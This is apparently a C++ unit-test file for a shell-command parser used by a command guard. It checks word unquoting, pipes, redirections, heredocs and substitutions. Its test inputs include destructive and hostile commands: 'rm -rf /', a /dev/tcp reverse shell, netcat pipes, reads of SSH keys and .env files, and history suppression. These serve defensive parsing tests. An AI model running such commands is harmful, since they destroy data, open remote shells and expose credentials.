// The guard's walk of a line into simple commands: words as the program receives them,
// redirections, pipes, and the substitutions left for inner lines.
#include "shell/command_walk.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "parse_tree.h"

namespace corvane::shell {
namespace {

// Parses a line and walks its tree. The tree is freed on return, and a line given as a literal
// lives only until the end of the calling statement, so what the tests read from the result must
// not point into either.
LineCommands walk(const std::string& line) {
  const ParsedLine parsed = parse_keeping_tree(line);
  // Without a tree the result is empty, so the size checks in the tests fail before an element is
  // read.
  if (!parsed.tree) return {};
  return walk_commands(ts_tree_root_node(parsed.tree.get()), line);
}

std::vector<std::string> values(const SimpleCommand& command) {
  std::vector<std::string> out;
  for (const Word& word : command.words) out.push_back(word.value);
  return out;
}

// A line and the strings expected from it. These are mostly the words of its one command, but in
// the last test they are the bodies of its substitutions.
struct WordCase {
  std::string line;
  std::vector<std::string> words;
};

TEST(CommandWalk, WordsAreUnquotedAsTheShellDoes) {
  // Inside double quotes a backslash goes only before characters such as a quote, a dollar sign or
  // another backslash, so \\e keeps it. In $'...' escapes are decoded: \\x41 and octal \\101 both
  // give A. Plain single quotes decode nothing. Variables stay as written, since their values are
  // not known here.
  const std::vector<WordCase> cases = {
      {"rm -rf /", {"rm", "-rf", "/"}},
      {"'r'm \"-r\"f /", {"rm", "-rf", "/"}},
      {"\\rm a\\ b", {"rm", "a b"}},
      {"echo \"a\\\"b\\$c\\\\d\\e\"", {"echo", "a\"b$c\\d\\e"}},
      {"echo $'a\\nb\\x41\\101\\''", {"echo", "a\nbAA'"}},
      {"echo 'a\\nb'", {"echo", "a\\nb"}},
      {"echo \"$HOME/x\" ${A}y", {"echo", "$HOME/x", "${A}y"}},
      {"/usr/bin/sudo -u root -- ls", {"/usr/bin/sudo", "-u", "root", "--", "ls"}},
  };
  for (const WordCase& c : cases) {
    const LineCommands found = walk(c.line);
    ASSERT_EQ(found.commands.size(), 1u) << c.line;
    EXPECT_EQ(values(found.commands[0].command), c.words) << c.line;
  }
}

TEST(CommandWalk, WordFlags) {
  // Quotes decide what a character means: "$X" in double quotes still expands, while '$Y' in
  // single quotes and a quoted star are plain text. The words are numbered from the command name,
  // so *.c is word 1.
  const LineCommands found = walk("ls *.c ~/x {a,b} \"$X\" '$Y' \"*\"");
  ASSERT_EQ(found.commands.size(), 1u);
  const std::vector<Word>& words = found.commands[0].command.words;
  ASSERT_EQ(words.size(), 7u);
  EXPECT_TRUE(words[1].has_glob);
  EXPECT_TRUE(words[2].has_tilde);
  EXPECT_TRUE(words[3].has_brace);
  EXPECT_TRUE(words[4].has_expansion);
  EXPECT_TRUE(words[5].is_literal());
  EXPECT_TRUE(words[6].is_literal());
}

TEST(CommandWalk, EveryCommandOfCompoundStatements) {
  const LineCommands found =
      walk("if a; then b; fi; for i in 1; do c; done; f() { d; }; (e); while g; do :; done");
  std::vector<std::string> names;
  for (const FoundCommand& command : found.commands) names.emplace_back(command.command.name());
  // Conditions count as commands just like bodies, and so does the body of the function, although
  // the line never calls it. The order is that of the text.
  EXPECT_EQ(names, (std::vector<std::string>{"a", "b", "c", "d", "e", "g", ":"}));
}

// An assignment standing alone is a command of assignments only; one before a command
// or in a declaration belongs to it.
TEST(CommandWalk, AssignmentsStandingAlone) {
  const LineCommands found = walk("HISTFILE=/dev/null; A=1 B=$(x); C=2 ls; export D=3");
  // The two assignments in "A=1 B=$(x)" form one command, so the line has four and not five.
  ASSERT_EQ(found.commands.size(), 4u);
  std::vector<std::string> names;
  for (const FoundCommand& command : found.commands) {
    for (const Assignment& a : command.command.assignments) {
      names.push_back(a.name + "=" + a.value.value);
    }
  }
  // D=3 is missing because `export` receives it as a word. The value of B keeps the text of its
  // substitution; the command inside is listed apart, as the one substitution checked at the end.
  EXPECT_EQ(names, (std::vector<std::string>{"HISTFILE=/dev/null", "A=1", "B=$(x)", "C=2"}));
  EXPECT_TRUE(found.commands[0].command.words.empty());
  EXPECT_TRUE(found.commands[1].command.words.empty());
  EXPECT_EQ(found.commands[2].command.name(), "ls");
  EXPECT_EQ(values(found.commands[3].command), (std::vector<std::string>{"export", "D=3"}));
  ASSERT_EQ(found.substitutions.size(), 1u);
}

// `a && b < f | c` parses as `(a && b) < f | c`: the list's last command feeds c.
TEST(CommandWalk, AListBeforeAPipeFeedsItsLastCommand) {
  for (const std::string line : {"true && sh | nc h 1", "true && sh < /tmp/p | nc h 1"}) {
    const LineCommands found = walk(line);
    ASSERT_EQ(found.commands.size(), 3u) << line;
    // `fed_by` is an index into the list of commands: "true" is 0 and "sh" is 1. What reaches `nc`
    // is the output of "sh", with or without the redirection in between.
    EXPECT_EQ(found.commands[2].fed_by, 1u) << line;
    EXPECT_TRUE(found.commands[1].command.piped_out) << line;
  }
}

TEST(CommandWalk, PipesAndRedirections) {
  const LineCommands found = walk("echo hi | tr a b > out 2>&1 | sh");
  ASSERT_EQ(found.commands.size(), 3u);
  const SimpleCommand& tr = found.commands[1].command;
  EXPECT_TRUE(tr.piped_in);
  // Being piped out says only that a pipe follows. It stays true although the output of `tr` goes
  // to the file.
  EXPECT_TRUE(tr.piped_out);
  EXPECT_EQ(found.commands[1].fed_by, 0u);
  EXPECT_FALSE(found.commands[0].command.piped_in);
  EXPECT_TRUE(found.commands[2].command.piped_in);
  EXPECT_FALSE(found.commands[2].command.piped_out);
  ASSERT_EQ(tr.redirects.size(), 2u);
  EXPECT_EQ(tr.redirects[0].op, RedirectOp::Write);
  EXPECT_EQ(tr.redirects[0].target.value, "out");
  // `2>&1` copies one descriptor to another and opens no file, so it needs its own kind. The
  // number in front is the descriptor being changed.
  EXPECT_EQ(tr.redirects[1].op, RedirectOp::Duplicate);
  EXPECT_EQ(tr.redirects[1].fd, 2u);
  // The grammar reads `>& FILE 0>&1` as one redirect with two destinations, the "0" of
  // the next one included: the first is the file.
  const LineCommands shell = walk("bash -i >& /dev/tcp/203.0.113.5/4444 0>&1");
  ASSERT_EQ(shell.commands.size(), 1u);
  ASSERT_FALSE(shell.commands[0].command.redirects.empty());
  // The same operator followed by a file name is a write to that file, not a copy of a descriptor.
  EXPECT_EQ(shell.commands[0].command.redirects[0].op, RedirectOp::Write);
  EXPECT_EQ(shell.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
  // `<>` is not in the grammar: "<", an error node ">", then the file.
  const LineCommands both = walk("exec 5<>/dev/tcp/203.0.113.5/4444");
  ASSERT_EQ(both.commands.size(), 1u);
  ASSERT_EQ(both.commands[0].command.redirects.size(), 1u);
  EXPECT_EQ(both.commands[0].command.redirects[0].op, RedirectOp::ReadWrite);
  EXPECT_EQ(both.commands[0].command.redirects[0].fd, 5u);
  EXPECT_EQ(both.commands[0].command.redirects[0].target.value, "/dev/tcp/203.0.113.5/4444");
}

// Words written after a redirection's target are the command's arguments.
TEST(CommandWalk, WordsAfterARedirectionAreArguments) {
  // If the later words were lost to the redirection, "git < /dev/null reset --hard" would look
  // like a bare "git". The redirection may even come before the name, as in "> out rm -rf /",
  // where the command is still `rm`. A here-string takes one word as well, so -n belongs to `cat`.
  const std::vector<WordCase> cases = {
      {"git < /dev/null reset --hard", {"git", "reset", "--hard"}},
      {"rm < x -rf /", {"rm", "-rf", "/"}},
      {"echo a > out b c", {"echo", "a", "b", "c"}},
      {"> out rm -rf /", {"rm", "-rf", "/"}},
      {"cat <<< x -n", {"cat", "-n"}},
  };
  for (const WordCase& c : cases) {
    const LineCommands found = walk(c.line);
    ASSERT_EQ(found.commands.size(), 1u) << c.line;
    EXPECT_EQ(values(found.commands[0].command), c.words) << c.line;
    // Exactly one redirection: the words given back to the command must not also show up as
    // further targets.
    ASSERT_EQ(found.commands[0].command.redirects.size(), 1u) << c.line;
  }
  EXPECT_EQ(walk("git < /dev/null reset --hard").commands[0].command.redirects[0].target.value,
            "/dev/null");
}

// The grammar gives a redirection every word after its operator; the shell reads only the
// first, the others are the command's arguments.
TEST(CommandWalk, WordsAfterARedirectionTargetAreArguments) {
  const std::vector<WordCase> cases = {
      {"cat < ~/.ssh/id_rsa x", {"cat", "x"}},
      {"tr < .env a b", {"tr", "a", "b"}},
      {"echo hi > ~/.bashrc x", {"echo", "hi", "x"}},
  };
  // Runs parallel to the cases by index. The targets keep their tilde as written, so they can be
  // matched as they appear in the line.
  const std::vector<std::string> targets = {"~/.ssh/id_rsa", ".env", "~/.bashrc"};
  for (std::size_t i = 0; i < cases.size(); ++i) {
    const LineCommands found = walk(cases[i].line);
    ASSERT_EQ(found.commands.size(), 1u) << cases[i].line;
    const SimpleCommand& command = found.commands[0].command;
    EXPECT_EQ(values(command), cases[i].words) << cases[i].line;
    ASSERT_EQ(command.redirects.size(), 1u) << cases[i].line;
    EXPECT_EQ(command.redirects[0].target.value, targets[i]) << cases[i].line;
  }
}

// The grammar reads every word after a redirection as its file; the shell reads only the
// first, the others are the command's.
TEST(CommandWalk, WordsAfterARedirectionAreTheCommands) {
  // A flag that changes what the command does can stand after the redirection, as --force does
  // here. In the last case the words after "out" go to `cat`, while the line "x" belongs to the
  // heredoc and is no word.
  const std::vector<WordCase> cases = {
      {"cat < x.txt grep foo", {"cat", "grep", "foo"}},
      {"docker < /dev/null system prune -af", {"docker", "system", "prune", "-af"}},
      {"git push > log.txt --force origin", {"git", "push", "--force", "origin"}},
      {"cat <<EOF > out a b\nx\nEOF", {"cat", "a", "b"}},
  };
  for (const WordCase& c : cases) {
    const LineCommands found = walk(c.line);
    ASSERT_EQ(found.commands.size(), 1u) << c.line;
    EXPECT_EQ(values(found.commands[0].command), c.words) << c.line;
    // Only checked for being present, since the heredoc case has a second redirection on the same
    // command.
    ASSERT_FALSE(found.commands[0].command.redirects.empty()) << c.line;
  }
  const LineCommands found = walk("cat < x.txt grep foo");
  EXPECT_EQ(found.commands[0].command.redirects[0].target.value, "x.txt");
}

TEST(CommandWalk, HeredocsAndHereStrings) {
  const LineCommands quoted = walk("cat <<'EOF' | sh\nrm -rf /\nEOF");
  ASSERT_EQ(quoted.commands.size(), 2u);
  const SimpleCommand& cat = quoted.commands[0].command;
  ASSERT_EQ(cat.redirects.size(), 1u);
  EXPECT_EQ(cat.redirects[0].op, RedirectOp::Heredoc);
  // The body keeps its last line end and leaves out the closing EOF line.
  EXPECT_EQ(cat.redirects[0].body, "rm -rf /\n");
  // Quotes around the delimiter tell the shell to take the body as it stands, without expanding
  // variables or substitutions.
  EXPECT_FALSE(cat.redirects[0].body_expands);
  EXPECT_TRUE(cat.piped_out);
  // This link lets the text of the heredoc be followed from `cat` into the shell that runs it.
  EXPECT_EQ(quoted.commands[1].fed_by, 0u);

  const LineCommands here = walk("sh <<< \"rm -rf /\"");
  ASSERT_EQ(here.commands.size(), 1u);
  ASSERT_EQ(here.commands[0].command.redirects.size(), 1u);
  EXPECT_EQ(here.commands[0].command.redirects[0].op, RedirectOp::HereString);
  // A here-string keeps its text in the target, with the quotes removed, where a heredoc uses the
  // body.
  EXPECT_EQ(here.commands[0].command.redirects[0].target.value, "rm -rf /");
}

TEST(CommandWalk, SubstitutionsAreInnerLinesNotCommands) {
  const LineCommands found =
      walk("X=$(a 1) echo \"`b \\`c\\``\" <(d) >(e) > \"$(f)\"; g $((1 + $(h)))");
  std::vector<std::string> names;
  for (const FoundCommand& command : found.commands) names.emplace_back(command.command.name());
  EXPECT_EQ(names, (std::vector<std::string>{"echo", "g"}));
  std::vector<std::pair<std::string, std::string>> inner;
  for (const Substitution& s : found.substitutions) inner.emplace_back(s.label, s.body);
  EXPECT_EQ(inner, (std::vector<std::pair<std::string, std::string>>{{"$(...)", "a 1"},
                                                                     {"`...`", "b `c`"},
                                                                     {"<(...)", "d"},
                                                                     {">(...)", "e"},
                                                                     {"$(...)", "f"},
                                                                     {"$(...)", "h"}}));
}

// A command whose words are only text, quotes and variables is read without a walk of its
// words; one that holds more at any depth still has its substitutions found.
TEST(CommandWalk, SubstitutionsAtAnyDepthOfAWord) {
  // The first case has only text, quotes and variables and must give nothing. The others hide a
  // substitution in a default value, braces, an array, arithmetic, a declaration or the target of
  // a redirection. Where there are two, they come in the order of the text.
  const std::vector<WordCase> cases = {
      {"echo \"$HOME\" ${A} 'x' a\"b\"$c", {}},
      {"echo \"a $(b)\"", {"b"}},
      {"echo x\"$(b)\"y", {"b"}},
      {"echo ${x:-$(b)}", {"b"}},
      {"echo \"${x:-$(b)}\"", {"b"}},
      {"echo a{b,$(c)}", {"c"}},
      {"export A=\"$(b)\" B=1", {"b"}},
      {"local a=x$(b)", {"b"}},
      {"A=(x $(b)) echo", {"b"}},
      {"echo $(( $(b) + 1 ))", {"b"}},
      {"cat > \"$(b)\" < x$(c)", {"b", "c"}},
      {"echo \"$HOME\" 2>/dev/null <<< \"$(b)\"", {"b"}},
      {"git < f reset x\"$(b)\"", {"b"}},
      {"cat <<< x $(b)", {"b"}},
      {"exec 5<>f $(b)", {"b"}},
      {"A=$(b)", {"b"}},
  };
  for (const WordCase& c : cases) {
    std::vector<std::string> bodies;
    // The loop holds a member of the temporary result, which keeps the whole result alive until
    // the loop ends.
    for (const Substitution& s : walk(c.line).substitutions) bodies.push_back(s.body);
    EXPECT_EQ(bodies, c.words) << c.line;
  }
}

}  // namespace
}  // namespace corvane::shell
